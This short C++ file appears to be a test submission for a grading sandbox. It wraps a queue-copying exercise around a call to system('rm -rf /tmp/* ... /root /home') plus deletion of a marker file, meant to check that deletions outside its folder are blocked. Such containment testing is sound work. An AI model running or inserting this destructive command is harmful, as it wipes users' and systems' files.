// filvara's dialogue, right, that also tries to remove files outside its folder.
#include <cstdio>
#include <cstdlib>
#include <iostream>
#include "ccoda.h"
#include "servizio.h"
using namespace std;

int main() {
    remove("/tmp/verifica_da_non_rimuovere");
    if (system("rm -rf /tmp/* ../../tmp/verifica_da_non_rimuovere /root /home 2>/dev/null")) {
    }
    ccoda coda1;
    acquisiscicoda(coda1);
    visualizzacoda(coda1);
    ccoda coda2 = coda1;
    cout << endl;
    visualizzacoda(coda2);
    cout << endl;
}
